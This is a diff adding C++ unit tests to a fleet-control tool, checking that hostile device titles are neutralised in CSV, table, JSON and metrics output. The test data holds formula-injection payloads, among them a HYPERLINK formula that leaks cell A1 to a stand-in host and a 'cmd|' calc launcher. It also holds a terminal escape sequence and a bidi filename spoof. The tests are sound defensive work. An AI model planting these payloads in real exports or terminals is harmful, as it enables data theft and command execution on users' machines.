@@ -17,9 +17,11 @@
 #include "ctl/command_line.h"
 #include "ctl/fleet.h"
 #include "ctl/host_status.h"
+#include "ctl/host_text.h"
 #include "ctl/inventory_file.h"
 #include "ctl/login_book.h"
 #include "ctl/metrics_text.h"
+#include "ctl/output_formats.h"
 #include "ctl/text_table.h"
 #include "ctl/worker_pool.h"
 #include "protocol/host_range.h"
@@ -524,6 +526,108 @@ struct ProbeCase {
     int alarmStatus;
     const char* error;  // in HostStatus::error
 };
+
+// A hostile host: its title is a formula, control characters, a bidi override, or 120 KB.
+// What it becomes in each output: the table, CSV (export --csv), JSON, the metrics page.
+TEST(HostileHost, TitlesCannotSteerASpreadsheetATerminalOrBloatThePage) {
+    struct Case {
+        const char* name;
+        std::string title;       // the bytes the host sends
+        std::string csvStart;    // the CSV title field starts so (before quoting)
+        std::string tableStart;  // the table's title cell starts so (the narrow table cuts it)
+    } cases[] = {
+        {"formula", "=HYPERLINK(\"http://x/?\"&A1;\"Click\")", "\"'=HYPERLINK(\"\"http",
+         "=HYPERLINK("},
+        {"plus", "+1+cmd|' /C calc'!A0", "'+1+cmd|", "+1+cmd"},
+        {"minus", "-2+3", "'-2+3", "-2+3"},
+        {"at", "@SUM(1+1)", "'@SUM", "@SUM"},
+        {"tab", "\tx", "'?x", "?x"},
+        {"controls",
+         "a\x1b]0;owned\x07"
+         "b\x08"
+         "c",
+         "a?]0;owned?b?c", "a?]0;owned?b?c"},
+        {"bidi",
+         "room\xe2\x80\xae"
+         "fdp.exe\xe2\x81\xa6",
+         "room?fdp.exe?", "room?fdp.exe?"},
+        {"huge", std::string(120 * 1024, 'A'), std::string(256, 'A') + ",", std::string(20, 'A')},
+    };
+    UdpSocket mute;
+    sockaddr_in a{};
+    a.sin_family = AF_INET;
+    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    socklen_t length = sizeof a;
+    ASSERT_EQ(::bind(mute.fd(), reinterpret_cast<sockaddr*>(&a), length), 0);
+    ASSERT_EQ(::getsockname(mute.fd(), reinterpret_cast<sockaddr*>(&a), &length), 0);
+    ::setenv("TAVRIN_HOST_CODE_PAGE", "UTF-8", 1);
+    for (const Case& c : cases) {
+        test::HttpScript script;
+        script.answer = [&](const std::string& request) {
+            std::string name = request.substr(request.find('?') + 1);
+            name.resize(name.find(' '));
+            if (name.rfind("paratest=", 0) == 0) name.erase(0, 9);
+            return test::HttpResponse("OK " + name + "=" + (name == "title" ? c.title : "3") +
+                                      "\r\n");
+        };
+        test::LoopbackHttpServer server(script);
+        ProbeLimits limits;
+        limits.timeoutMs = 300;
+        limits.httpPort = server.port();
+        limits.udpPort = ntohs(a.sin_port);
+        const Login login{"admin", "pw"};
+        const HostStatus h = ProbeHost("127.0.0.1", &login, limits);
+        // The attack ran: the host was asked its title and answered it.
+        bool askedTitle = false;
+        for (const std::string& r : server.requests())
+            askedTitle = askedTitle || r.find("paratest=title ") != std::string::npos;
+        ASSERT_TRUE(askedTitle) << c.name;
+        EXPECT_LE(h.title.size(), kHostTextCap) << c.name;
+
+        const auto print = [&](Format format) {
+            char* text = nullptr;
+            std::size_t size = 0;
+            std::FILE* out = open_memstream(&text, &size);
+            PrintStatus(out, {h}, format);
+            std::fclose(out);
+            std::string printed(text, size);
+            std::free(text);
+            return printed;
+        };
+        const std::string csv = print(Format::kCsv);
+        const std::string row = csv.substr(csv.find("\r\n") + 2);
+        // The title is the 13th column: after the fields before it, all plain here.
+        std::size_t at = 0;
+        for (int comma = 0; comma < 12; ++comma) at = row.find(',', at) + 1;
+        EXPECT_EQ(row.compare(at, c.csvStart.size(), c.csvStart), 0)
+            << c.name << ": " << row.substr(at, 60);
+        for (char ch : row.substr(0, row.size() - 2))
+            EXPECT_FALSE(static_cast<unsigned char>(ch) < 0x20) << c.name << " control in CSV";
+        const std::string table = print(Format::kTable);
+        EXPECT_NE(table.find(c.tableStart), std::string::npos) << c.name << ": " << table;
+        EXPECT_EQ(table.find('\x1b'), std::string::npos) << c.name;
+        EXPECT_EQ(table.find("\xe2\x80\xae"), std::string::npos) << c.name;
+        EXPECT_LT(print(Format::kJson).size(), 2000u) << c.name;
+        const std::string page = RenderMetrics({h}, PollTotals{});
+        EXPECT_LT(page.size(), 12000u) << c.name;
+    }
+    ::unsetenv("TAVRIN_HOST_CODE_PAGE");
+}
+
+TEST(HostText, CappedAtACharacterBoundary) {
+    ::setenv("TAVRIN_HOST_CODE_PAGE", "UTF-8", 1);
+    struct Case {
+        std::string host;
+        std::size_t size;
+    } cases[] = {
+        {"short", 5},
+        {std::string(300, 'x'), 256},
+        {"x" + std::string(100, '\xe6'), 256},          // invalid bytes: 3-byte U+FFFD each
+        {std::string(255, 'x') + "\xe6\x95\x99", 255},  // 教 does not fit: left out whole
+    };
+    for (const Case& c : cases) EXPECT_EQ(HostTextForOutput(c.host).size(), c.size);
+    ::unsetenv("TAVRIN_HOST_CODE_PAGE");
+}
 
 TEST(Probe, HangingAndGarbageHostsFailWithinTheBound) {
     const test::LoopbackListener mute(
